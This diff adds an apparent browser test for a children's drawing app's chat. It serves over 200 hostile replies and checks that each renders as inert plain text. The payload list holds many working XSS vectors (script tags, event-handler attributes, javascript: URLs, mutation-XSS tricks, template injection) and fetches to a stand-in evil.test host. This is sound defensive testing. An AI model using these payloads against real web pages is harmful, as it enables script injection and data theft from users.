@@ -1,0 +1,233 @@
+// Hostile chat replies: markup, scripts, event-handler attributes, very long text, control
+// characters and emoji floods, each served by the chat service as Pimble's answer. Every one
+// must show as plain text (exactly the cleaned reply), create no element, run no script,
+// fetch nothing, stay inside the screen, and come back the same from the stored history.
+
+import { afterAll, describe, expect, it } from 'vitest';
+import type { Page } from 'playwright-core';
+import { closeBrowser, openApp, shot } from './harness';
+import { fakeSpeech } from './fakes';
+import { cleanForSpeech } from '../src/chat/speech';
+
+afterAll(closeBrowser);
+
+// Each one calls __pwned() if it ever runs, or fetches from a host that does not exist.
+const markup: string[] = [
+  '<script>__pwned()</script>',
+  '<script src="http://evil.test/x.js"></script>',
+  '<img src=x onerror=__pwned()>',
+  '<img src="x" onerror="__pwned()">',
+  '<IMG SRC=JaVaScRiPt:__pwned()>',
+  '<img src=x:x onerror=&#x5f;&#x5f;pwned()>',
+  '<img src="http://evil.test/track.png">',
+  '<svg onload=__pwned()>',
+  '<svg><script>__pwned()</script></svg>',
+  '<svg><animate onbegin=__pwned() attributeName=x dur=1s>',
+  '<svg><foreignObject><img src=x onerror=__pwned()></foreignObject></svg>',
+  '<svg><a xlink:href="javascript:__pwned()"><text x=20 y=20>tap</text></a></svg>',
+  '<iframe src="javascript:__pwned()"></iframe>',
+  '<iframe srcdoc="<script>parent.__pwned()</script>"></iframe>',
+  '<object data="javascript:__pwned()"></object>',
+  '<embed src="javascript:__pwned()">',
+  '<a href="javascript:__pwned()">tap me</a>',
+  '<body onload=__pwned()>',
+  '<details open ontoggle=__pwned()>',
+  '<input autofocus onfocus=__pwned()>',
+  '<video><source onerror=__pwned()></video>',
+  '<audio src=x onerror=__pwned()>',
+  '<marquee onstart=__pwned()>hi</marquee>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned()>',
+  '<math href="javascript:__pwned()">x</math>',
+  "<style>@import 'http://evil.test/x.css';</style>",
+  '<link rel=stylesheet href="http://evil.test/x.css">',
+  '<meta http-equiv="refresh" content="0;url=http://evil.test/">',
+  '<base href="http://evil.test/">',
+  '<form action="http://evil.test/"><button>Go</button></form>',
+  '<template><img src=x onerror=__pwned()></template>',
+  '<noscript><p title="</noscript><img src=x onerror=__pwned()>">',
+  '<!--<img src=x onerror=__pwned()>-->',
+  '<![CDATA[<script>__pwned()</script>]]>',
+  '"><script>__pwned()</script>',
+  "'><img src=x onerror=__pwned()>",
+  '</div></div><img src=x onerror=__pwned()>',
+  '<scr<script>ipt>__pwned()</scr</script>ipt>',
+  '<xmp><img src=x onerror=__pwned()></xmp>',
+  '<textarea><img src=x onerror=__pwned()></textarea>',
+  '<div style="position:fixed;inset:0;background:red;z-index:99999">covered</div>',
+  '<b>bold</b> <i>italic</i> <u>underlined</u>',
+  '&lt;script&gt;__pwned()&lt;/script&gt;',
+  '&#60;img src=x onerror=__pwned()&#62;',
+  'javascript:__pwned()',
+  'data:text/html,<script>__pwned()</script>',
+  "{{constructor.constructor('__pwned()')()}}",
+  '${__pwned()}',
+  '<% __pwned() %>',
+  '[tap](javascript:__pwned())',
+  '![x](http://evil.test/x.png)',
+];
+
+const controls: string[] = Array.from({ length: 32 }, (_, c) => `Hello${String.fromCharCode(c)}world`).concat([
+  'Hello\u007fworld',
+  'Hello\u0085world',
+]);
+
+const unicodeTricks: string[] = [
+  '\u202eevil.exe\u202c is a drawing',
+  '\u2066left\u2069 \u2067right\u2069 \u2068first\u2069',
+  'zero\u200bwidth\u200c\u200djoin\ufeff',
+  'lone \ud800 high and \udfff low surrogates',
+  'Z\u0351\u0352\u0353\u0354\u0355\u0356\u0357\u0358a\u0300\u0301\u0302\u0303\u0304l\u0305\u0306\u0307\u0308g\u0309o'.repeat(40),
+  'مرحبا! دعنا نرسم قطة',
+  '𝕯𝖗𝖆𝖜 𝖆 𝖉𝖗𝖆𝖌𝖔𝖓',
+  '\u2028line\u2029paragraph',
+  '\r\n\r\nlots of\n\n\n\nblank\n\n\nlines\r\r',
+  '\t\ttabs\t\tand\u00a0\u00a0nbsp',
+];
+
+const emojiFloods: string[] = [
+  '🎨'.repeat(1000),
+  '👨‍👩‍👧‍👦'.repeat(300),
+  '🇮🇳🇬🇧🇺🇸'.repeat(200),
+  '👍🏽👍🏿👋🏻'.repeat(200),
+  '1️⃣2️⃣#️⃣*️⃣'.repeat(100),
+  `Let us draw ${'🐱🐶🦄'.repeat(150)} together!`,
+  '❤️‍🔥🫠🥹'.repeat(200),
+  '🐉',
+];
+
+// Ten thousand letters without a space is the longest word here: Chromium needs about a
+// second to lay that out in a bubble, and some thirty seconds for a hundred thousand.
+const longTexts: string[] = [
+  'A'.repeat(10_000),
+  'draw '.repeat(12_000),
+  '<b>'.repeat(30_000),
+  'x\n'.repeat(5_000),
+  `${'supercalifragilistic'.repeat(500)} end`,
+];
+
+const oddValues: string[] = ['__proto__', 'constructor', 'toString', '{"reply":"nested"}', 'null', 'undefined', '0', '-', '.'];
+
+// The child's side of each exchange: the markup goes in as the typed question too.
+interface Exchange {
+  question: string;
+  reply: string;
+}
+
+const exchanges: Exchange[] = [
+  ...markup.map((m, i) => ({ question: `#${i} ${m}`, reply: m })),
+  ...markup.map((m, i) => ({ question: `#${i + markup.length}`, reply: `Sure! ${m} Have fun drawing!` })),
+  ...markup.map((m, i) => ({ question: `#${i + 2 * markup.length}`, reply: `**${m}**\n> ${m}` })),
+  ...[...controls, ...unicodeTricks, ...emojiFloods, ...longTexts, ...oddValues].map((reply, i) => ({
+    question: `#${i + 3 * markup.length}`,
+    reply,
+  })),
+];
+
+// Catches any element from a reply, wherever it lands, and anything that manages to run.
+const traps = (): void => {
+  const w = window as unknown as { __pwned: () => void; __runs: number; __foreign: string[] };
+  w.__runs = 0;
+  w.__foreign = [];
+  w.__pwned = () => {
+    w.__runs += 1;
+  };
+  // Reply markup would land in the message list; a reply's attributes would carry its marks.
+  const foreignTags = new Set(['SCRIPT', 'IMG', 'IFRAME', 'OBJECT', 'EMBED', 'A', 'STYLE', 'LINK', 'META', 'BASE', 'FORM',
+    'TEMPLATE', 'NOSCRIPT', 'VIDEO', 'AUDIO', 'SOURCE', 'MARQUEE', 'DETAILS', 'MATH', 'XMP', 'TEXTAREA', 'B', 'I', 'U']);
+  const isForeign = (el: Element): boolean =>
+    [...el.attributes].some((a) => /pwned|evil\.test|javascript:/i.test(a.value)) ||
+    (el.tagName === 'SCRIPT' && /pwned/.test(el.textContent ?? '')) ||
+    (foreignTags.has(el.tagName.toUpperCase()) && !!el.closest('.chat-list .msg') && !el.closest('.typing'));
+  new MutationObserver((records) => {
+    for (const r of records) {
+      for (const node of r.addedNodes) {
+        if (!(node instanceof Element)) continue;
+        for (const el of [node, ...node.querySelectorAll('*')]) if (isForeign(el)) w.__foreign.push(el.outerHTML.slice(0, 80));
+      }
+    }
+  }).observe(document, { childList: true, subtree: true });
+};
+
+const init = `(${fakeSpeech.toString()})(); (${traps.toString()})();`;
+
+interface Bubble {
+  text: string;
+  elements: number;
+  right: number;
+}
+
+const bubbles = (page: Page, side: 'me' | 'bot') =>
+  page.$$eval(
+    `.chat-list .msg-row.${side}:not(.typing) .msg`,
+    (els) => els.map((e) => ({ text: e.textContent ?? '', elements: e.childElementCount, right: e.getBoundingClientRect().right })),
+  ) as Promise<Bubble[]>;
+
+/** What the page has caught: script runs, foreign elements, and whether it scrolls sideways. */
+const caught = (page: Page) =>
+  page.evaluate(() => {
+    const w = window as unknown as { __runs: number; __foreign: string[] };
+    return { runs: w.__runs, foreign: w.__foreign, sideways: document.documentElement.scrollWidth > innerWidth };
+  });
+
+const same = (a: string) => a.toWellFormed();
+
+describe('hostile chat replies', () => {
+  it(`shows all ${exchanges.length} as plain text, runs nothing, makes no element, and keeps them so after a restart`, async () => {
+    expect(exchanges.length).toBeGreaterThanOrEqual(200);
+    const app = await openApp({
+      initScript: init,
+      beforeLoad: async (page) => {
+        await page.route('**/api/chat', async (route) => {
+          const question: string = (route.request().postDataJSON() as { messages: Array<{ content: string }> }).messages.at(-1)!.content;
+          const index = Number(/^#(\d+)/.exec(question)?.[1]);
+          await route.fulfill({
+            status: 200,
+            contentType: 'application/json',
+            body: JSON.stringify({ reply: exchanges[index].reply }),
+          });
+        });
+      },
+    });
+    const { page } = app;
+    await page.tap('#nav [data-t="chumlet"]');
+    await page.waitForSelector('.chat .chat-composer');
+
+    for (const [i, { question }] of exchanges.entries()) {
+      await page.fill('.chat-field', question);
+      await page.press('.chat-field', 'Enter');
+      // The greeting is bubble 0; this reply is bubble i + 1.
+      await page
+        .waitForFunction((n) => document.querySelectorAll('.chat-list .msg-row.bot:not(.typing)').length >= n, i + 2)
+        .catch((err: Error) => {
+          throw new Error(`no reply shown for ${JSON.stringify(exchanges[i].reply).slice(0, 60)}: ${err.message}`);
+        });
+    }
+
+    const mine = await bubbles(page, 'me');
+    const bots = (await bubbles(page, 'bot')).slice(1);
+    expect(mine.map((b) => b.text)).toEqual(exchanges.map((e) => e.question));
+    expect(bots.map((b) => same(b.text))).toEqual(exchanges.map((e) => same(cleanForSpeech(e.reply))));
+    expect([...mine, ...bots].filter((b) => b.elements > 0)).toEqual([]);
+    const width = page.viewportSize()!.width;
+    expect(Math.max(...[...mine, ...bots].map((b) => b.right))).toBeLessThanOrEqual(width);
+    expect(await caught(page)).toEqual({ runs: 0, foreign: [], sideways: false });
+    await shot(page, 'hostile-replies');
+
+    // The stored history (its last 40 entries) shows the same way after a restart.
+    const stored = await page.evaluate(() => (JSON.parse(localStorage.getItem('zorbly.v1') ?? '{}') as { chat: Array<{ t: string }> }).chat);
+    expect(stored).toHaveLength(40);
+    await page.reload();
+    await page.waitForSelector('#nav [data-t]');
+    await page.tap('#nav [data-t="chumlet"]');
+    await page.waitForSelector('.chat .chat-composer');
+    const again = [...(await bubbles(page, 'me')), ...(await bubbles(page, 'bot'))];
+    expect(again).toHaveLength(40);
+    expect(again.filter((b) => b.elements > 0)).toEqual([]);
+    const shownAgain = new Set(again.map((b) => same(b.text)));
+    expect(stored.filter((m) => !shownAgain.has(same(m.t)))).toEqual([]);
+    expect(await caught(page)).toEqual({ runs: 0, foreign: [], sideways: false });
+
+    expect(app.problems).toEqual([]);
+    await app.close();
+  }, 180_000);
+});
